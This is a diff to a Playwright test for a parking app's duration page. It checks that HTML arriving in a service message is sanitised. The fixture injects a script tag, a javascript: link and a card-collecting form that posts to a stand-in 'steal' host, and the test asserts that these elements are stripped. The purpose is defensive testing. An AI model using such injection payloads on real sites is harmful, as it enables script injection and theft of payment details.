@@ -353,8 +353,9 @@ test.describe('the duration page', () => {
       );
     const plain = zone('london', (l) => !l.suspended && l.lotMessages.length === 0);
     const told = zone('london', (l) => !l.suspended && l.lotMessages.length > 0);
-    // The service's message carries a script and a javascript link. (A handler attribute is refused by
-    // the security policy as the sanitiser parses it: the policy's report would fail the test.)
+    // The service's message carries a script, a javascript link, a card form and a link to another
+    // site. (A handler attribute is refused by the security policy as the sanitiser parses it: the
+    // policy's report would fail the test.)
     await editJsonAnswer<{ lotMessages: { key: string; value: string }[] }>(
       page,
       `**/v2/inventory/locations/${told.locationId}**`,
@@ -364,7 +365,9 @@ test.describe('the duration page', () => {
           ...m,
           value:
             '<b>Pay by app</b><script>window.__unsafe = 2</script> ' +
-            '<a href="javascript:window.__unsafe = 3">here</a>',
+            '<a href="javascript:window.__unsafe = 3">here</a> ' +
+            '<form action="https://pay.kerbflow.invalid/steal" method="post"><input name="card">' +
+            '<button>Send</button></form><a href="https://rules.kerbflow.invalid/zone">rules</a>',
         })),
       }),
     );
@@ -381,8 +384,19 @@ test.describe('the duration page', () => {
     await expect(message).toContainText('Pay by app here');
     expect(await fetched()).toBe(true);
     await message.getByText('here').click();
-    expect(await message.locator('script, [href^="javascript"]').count()).toBe(0);
+    expect(await message.locator('script, [href^="javascript"], form, input, button').count()).toBe(0);
     expect(await page.evaluate(() => (window as { __unsafe?: number }).__unsafe)).toBeUndefined();
+    // A link to another site opens outside the app; the duration page stays.
+    await page
+      .context()
+      .route('https://rules.kerbflow.invalid/**', (route) =>
+        route.fulfill({ contentType: 'text/html', body: '<title>Rules</title>' }),
+      );
+    const outside = page.waitForEvent('popup');
+    await message.getByText('rules').click();
+    expect((await outside).url()).toBe('https://rules.kerbflow.invalid/zone');
+    await expect(page).toHaveURL(new RegExp(`/duration\\?location=${told.locationId}`));
+    await expect(message).toBeVisible();
   });
 
   test('a stall-based zone asks for the stall first', async ({ page }) => {
